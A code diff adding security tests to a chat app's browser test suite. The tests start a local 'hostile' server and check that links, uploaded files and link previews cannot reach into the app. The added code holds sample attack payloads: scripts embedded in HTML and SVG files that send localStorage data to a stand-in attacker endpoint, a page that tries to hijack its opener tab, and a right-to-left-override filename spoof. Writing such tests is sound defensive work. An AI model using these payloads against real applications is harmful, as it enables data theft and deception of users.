@@ -3,10 +3,12 @@
 // the app is meant to log.
 import assert from 'node:assert/strict';
 import { Buffer } from 'node:buffer';
+import { createServer } from 'node:http';
 import { after, before, describe, test } from 'node:test';
 
-import { launch, openApp, tap } from './harness.mjs';
-import { byTestId, journeys, PIXEL, settle, stubNetwork, tapAndSettle, tapText, toAd } from './screens.mjs';
+import { stripes } from './fixtures.mjs';
+import { launch, openApp, shot, tap } from './harness.mjs';
+import { byTestId, journeys, settle, stubNetwork, tapAndSettle, tapText, toAd } from './screens.mjs';
 
 const BURST = 10;
 
@@ -248,7 +250,8 @@ describe('nothing in the console but what the app means to log', () => {
     await tapAndSettle(page, 'chat-send');
     await page.getByText('سلام', { exact: true }).waitFor();
     for (const [label, file] of [
-      ['عکس', { name: 'sofa.png', mimeType: 'image/png', buffer: PIXEL }],
+      // A sound PNG: the shared grey PIXEL carries a broken zlib checksum, and a picture is now decoded whole.
+      ['عکس', { name: 'sofa.png', mimeType: 'image/png', buffer: stripes(120, 90) }],
       ['فایل', { name: 'list.pdf', mimeType: 'application/pdf', buffer: Buffer.from('%PDF-1.4\n%%EOF\n') }],
     ]) {
       await tapAndSettle(page, 'chat-attachment', '/chat/sheet');
@@ -266,6 +269,193 @@ describe('nothing in the console but what the app means to log', () => {
     await settle(page);
     assert.equal(errors.length, 1, errors.join('\n'));
     assertQuiet(errors, [/^Unhandled asynchronous error: Cannot open \/storage\/emulated\/0\/Download\/catalogue\.pdf in the browser/]);
+    await context.close();
+  });
+});
+
+// ---- outside input in the chat: a local server that serves what an attacker would -----------
+
+/** Pages and pictures on 127.0.0.1 that try to reach into the app; `reports` holds what they saw. */
+function startHostileServer() {
+  const reports = [];
+  const tall = stripes(1, 30_000);
+  const server = createServer((req, res) => {
+    const url = new URL(req.url, 'http://127.0.0.1');
+    const cors = { 'access-control-allow-origin': '*', 'cache-control': 'no-store' };
+    if (url.pathname === '/report') {
+      reports.push(Object.fromEntries(url.searchParams));
+      res.writeHead(204, cors).end();
+    } else if (url.pathname === '/opener') {
+      // Reports whether it got a handle on the tab that opened it, and tries to send that tab away.
+      res.writeHead(200, { ...cors, 'content-type': 'text/html' }).end(`<!doctype html><title>x</title><script>
+        fetch('/report?page=opener&opener=' + (window.opener === null ? 'null' : 'present'));
+        if (window.opener) window.opener.location = '/hijacked';
+      </script>`);
+    } else if (url.pathname === '/tall.png') {
+      res.writeHead(200, { ...cors, 'content-type': 'image/png' }).end(tall);
+    } else if (url.pathname === '/og-tall') {
+      const base = `http://127.0.0.1:${server.address().port}`;
+      res.writeHead(200, { ...cors, 'content-type': 'text/html; charset=utf-8' }).end(`<!doctype html><html><head>
+        <meta property="og:title" content="\u202Egnp.exe"><meta property="og:image" content="${base}/tall.png">
+        <meta property="og:image:width" content="1"><meta property="og:image:height" content="99999999"></head></html>`);
+    } else {
+      res.writeHead(404, cors).end();
+    }
+  });
+  return new Promise((ok) => server.listen(0, '127.0.0.1', () => ok({ server, reports, base: `http://127.0.0.1:${server.address().port}` })));
+}
+
+let hostile;
+before(async () => {
+  hostile = await startHostileServer();
+});
+after(async () => {
+  await new Promise((ok) => hostile?.server.close(ok));
+});
+
+async function openChatPage() {
+  const app = await start();
+  await reach.contact(app.page);
+  await tapAndSettle(app.page, 'contact-chat', '/chat');
+  await byTestId(app.page, 'chat-view-list').waitFor();
+  // Everything but our own hostile server is out of reach.
+  await app.context.route(/^https?:\/\/(?!127\.0\.0\.1[:/])/, (route) => route.abort());
+  return app;
+}
+
+async function sendText(page, text) {
+  await byTestId(page, 'chat-input').fill(text);
+  await tapAndSettle(page, 'chat-send');
+}
+
+async function pick(page, label, file) {
+  await tapAndSettle(page, 'chat-attachment', '/chat/sheet');
+  const chooser = page.waitForEvent('filechooser');
+  await tap(page, page.getByText(label, { exact: true }).last());
+  await (await chooser).setFiles(file);
+  await settle(page, '/chat');
+}
+
+const waitFor = async (check, what, ms = 10_000) => {
+  const until = Date.now() + ms;
+  while (!check()) {
+    if (Date.now() > until) assert.fail(`never happened: ${what}`);
+    await new Promise((ok) => setTimeout(ok, 50));
+  }
+};
+
+describe('outside input in the chat', () => {
+  test('a link in a text opens in a tab of its own that gets no handle on the app', async () => {
+    const { page, context, errors } = await openChatPage();
+    await sendText(page, `ببین ${hostile.base}/opener`);
+    const link = page.getByText(`${hostile.base}/opener`, { exact: true });
+    await link.waitFor();
+    const popup = context.waitForEvent('page');
+    await tap(page, link);
+    const opened = await popup;
+    await waitFor(() => hostile.reports.some((r) => r.page === 'opener'), 'the opened page reports');
+    assert.deepEqual(hostile.reports.filter((r) => r.page === 'opener').map((r) => r.opener), ['null']);
+    assert.equal(await opened.evaluate(() => window.opener), null);
+    await opened.close();
+    assert.equal(new URL(page.url()).pathname, '/chat', 'the app stays where it was');
+    assertQuiet(errors);
+    await context.close();
+  });
+
+  for (const [kind, name, type, body] of [
+    ['HTML', 'invoice.html', 'text/html', '<script>fetch(HOST + "/report?page=file&storage=" + localStorage.length)</script>'],
+    ['SVG', 'logo.svg', 'image/svg+xml', '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch(HOST + "/report?page=file&storage=" + localStorage.length)</script></svg>'],
+    ['unknown', 'data.bin', '', '<script>fetch(HOST + "/report?page=file")</script>'],
+  ]) {
+    test(`a picked ${kind} file is downloaded under its name, never opened in the app's origin`, async () => {
+      const { page, context, errors } = await openChatPage();
+      const buffer = Buffer.from(body.replaceAll('HOST', JSON.stringify(hostile.base)));
+      await pick(page, 'فایل', { name, mimeType: type, buffer });
+      const bubble = page.locator(`[aria-label^="File ${name}"]`);
+      await bubble.waitFor();
+      const pages = context.pages().length;
+      const download = page.waitForEvent('download');
+      await tap(page, bubble);
+      assert.equal((await download).suggestedFilename(), name);
+      await page.waitForTimeout(500);
+      assert.equal(context.pages().length, pages, 'no tab opened');
+      assert.deepEqual(hostile.reports.filter((r) => r.page === 'file'), [], 'nothing of the file ran');
+      assertQuiet(errors);
+      await context.close();
+    });
+  }
+
+  test('a picked PNG opens in a new tab, which gets no handle on the app', async () => {
+    const { page, context, errors } = await openChatPage();
+    await pick(page, 'فایل', { name: 'plan.png', mimeType: 'image/png', buffer: stripes(40, 30) });
+    const bubble = page.locator('[aria-label^="File plan.png"]');
+    await bubble.waitFor();
+    const popup = context.waitForEvent('page');
+    await tap(page, bubble);
+    const opened = await popup;
+    await opened.waitForLoadState();
+    assert.match(opened.url(), /^blob:/);
+    assert.equal(await opened.evaluate(() => window.opener), null);
+    await opened.close();
+    assertQuiet(errors);
+    await context.close();
+  });
+
+  test('a picture of 1 × 30000 pixels and a preview declaring 1 × 99999999 stay within the bubble and 60 % of the screen', async () => {
+    const { page, context, errors } = await openChatPage();
+    const { width: W, height: H } = page.viewportSize();
+    await pick(page, 'عکس', { name: 'needle.png', mimeType: 'image/png', buffer: stripes(1, 30_000) });
+    const picture = page.locator('[aria-label="needle.png"]');
+    await picture.waitFor();
+    await sendText(page, `${hostile.base}/og-tall`);
+    const preview = byTestId(page, 'chat-preview-picture');
+    await preview.waitFor({ timeout: 10_000 });
+    // The title is shown in its real order: the override is taken out.
+    await page.getByText('gnp.exe', { exact: true }).waitFor();
+    for (const [what, el] of [['picture', picture], ['preview picture', preview]]) {
+      await el.scrollIntoViewIfNeeded();
+      const box = await el.boundingBox();
+      assert.ok(box.width <= W && box.height <= H * 0.6 + 1, `${what} drawn ${box.width}×${box.height}`);
+      assert.ok(box.width >= 1 && box.height >= 1, `${what} still shows`);
+    }
+    // Everything older is still in reach: the list's full height is a few screens, not millions of pixels.
+    const tallest = await byTestId(page, 'chat-view-list').evaluate((el) => el.scrollHeight);
+    assert.ok(tallest < H * 10, `the list is ${tallest} px tall`);
+    await shot(page, 'chat-hostile-sizes');
+    assertQuiet(errors);
+    await context.close();
+  });
+
+  test('a 40-byte PNG (signature and header only) is refused as a picture: logged, nothing added', async () => {
+    const { page, context, errors } = await openChatPage();
+    const header = stripes(2, 2).subarray(0, 40);
+    const before = await page.locator('[data-testid^="chat-bubble-"]').count();
+    await pick(page, 'عکس', { name: 'empty.png', mimeType: 'image/png', buffer: Buffer.from(header) });
+    await page.waitForTimeout(800);
+    assert.equal(await page.locator('[data-testid^="chat-bubble-"]').count(), before);
+    assertQuiet(errors, [/^Unhandled asynchronous error: Not a picture: empty\.png/]);
+    assert.equal(errors.length, 1, errors.join('\n'));
+    await context.close();
+  });
+
+  test("the browser's back closes the picture viewer first; the chat and the user's messages stay", async () => {
+    const { page, context, errors } = await openChatPage();
+    await sendText(page, 'پیام خودم');
+    await pick(page, 'عکس', { name: 'sofa.png', mimeType: 'image/png', buffer: stripes(120, 90) });
+    await tap(page, page.locator('[aria-label="sofa.png"]'));
+    await byTestId(page, 'chat-image-viewer').waitFor();
+    await page.goBack();
+    await byTestId(page, 'chat-image-viewer').waitFor({ state: 'detached' });
+    await settle(page);
+    assert.equal(new URL(page.url()).pathname, '/chat');
+    await page.getByText('پیام خودم', { exact: true }).waitFor();
+    await page.locator('[aria-label="sofa.png"]').waitFor();
+    // Closed by its own button, the viewer leaves no extra step behind: one back leaves the chat.
+    await tap(page, page.locator('[aria-label="sofa.png"]'));
+    await tapAndSettle(page, 'chat-image-viewer-close');
+    await page.goBack();
+    await settle(page, '/connetuser');
+    assertQuiet(errors);
     await context.close();
   });
 });
